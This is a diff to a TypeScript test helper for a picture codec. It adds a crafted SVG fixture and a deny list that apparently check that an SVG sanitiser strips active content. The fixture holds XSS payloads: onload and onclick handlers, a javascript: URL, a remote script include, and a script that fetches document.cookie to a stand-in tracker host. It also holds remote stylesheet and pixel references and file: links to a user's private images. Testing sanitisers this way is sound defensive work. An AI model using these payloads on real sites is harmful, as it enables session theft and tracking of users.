@@ -2,6 +2,8 @@
 // small header, and a codec that reads them, draws them at any size (nearest
 // pixel) and "encodes" by tagging the pixels with the kind asked for.
 
+import { createRequire } from 'node:module';
+
 import type { DrawnPicture, EncodedType, LoadedPicture, PictureCodec } from './pictureCodec';
 
 const MAGIC = [0x52, 0x41, 0x57]; // "RAW"
@@ -79,3 +81,50 @@ export function fakeCodec(): FakeCodec {
   };
   return codec;
 }
+
+interface XmlWindow {
+  DOMParser: typeof DOMParser;
+  XMLSerializer: typeof XMLSerializer;
+}
+
+/**
+ * Gives a test that runs in Node the browser's XML parser and serialiser,
+ * with which SVG pictures are read, without making the whole file run in
+ * a page (whose typed arrays the shell fakes do not take for their own).
+ */
+export function installXmlParser(): void {
+  if (typeof globalThis.DOMParser === 'function') return;
+  const { JSDOM } = createRequire(import.meta.url)('jsdom') as { JSDOM: new (html: string) => { window: XmlWindow } };
+  const { window } = new JSDOM('');
+  Object.assign(globalThis, { DOMParser: window.DOMParser, XMLSerializer: window.XMLSerializer });
+}
+
+/**
+ * An SVG ornament that does more than draw: a script, event handlers,
+ * foreign content, animation, and references outside the file, remote and
+ * `file:`, in every place SVG allows them.
+ */
+export const CRAFTED_SVG = `<?xml version="1.0" encoding="UTF-8"?>
+<?xml-stylesheet type="text/css" href="https://tracker.example/sheet.css"?>
+<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" "http://www.w3.org/Graphics/SVG/1.1/DTD/svg11.dtd">
+<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:tool="http://tool.example/ns" viewBox="0 0 100 20" onload="alert(1)" tool:export="file:///home/ann/ornament.png">
+  <style>@import url("https://tracker.example/import.css"); path { fill: black }</style>
+  <style>.band { fill: url(#shade); stroke: black }</style>
+  <script>fetch('https://tracker.example/?' + document.cookie)</script>
+  <script xlink:href="https://tracker.example/run.js"/>
+  <foreignObject width="10" height="10"><div xmlns="http://www.w3.org/1999/xhtml">Click</div></foreignObject>
+  <defs><linearGradient id="shade"><stop offset="0" stop-color="black"/></linearGradient></defs>
+  <image href="file:///home/ann/Pictures/private.png" width="10" height="10"/>
+  <image xlink:href="https://tracker.example/pixel.png" width="1" height="1"/>
+  <use href="https://tracker.example/more.svg#leaf"/>
+  <a href="https://tracker.example/"><rect class="band" width="100" height="4" onclick="alert(2)"/></a>
+  <g transform="translate(10 0)" style="fill:url('https://tracker.example/paint.svg#p')">
+    <path d="M0 8L80 8L80 12L0 12Z" fill="url(#shade)"/>
+  </g>
+  <set attributeName="href" to="javascript:alert(3)"/>
+  <circle cx="50" cy="16" r="3"/>
+</svg>
+`;
+
+/** What no drawing kept from CRAFTED_SVG may hold. */
+export const NOT_IN_DRAWING = ['script', 'onload', 'onclick', 'foreignObject', 'tracker.example', 'file:', '@import', 'javascript:', 'DOCTYPE', 'xml-stylesheet', 'tool:'];
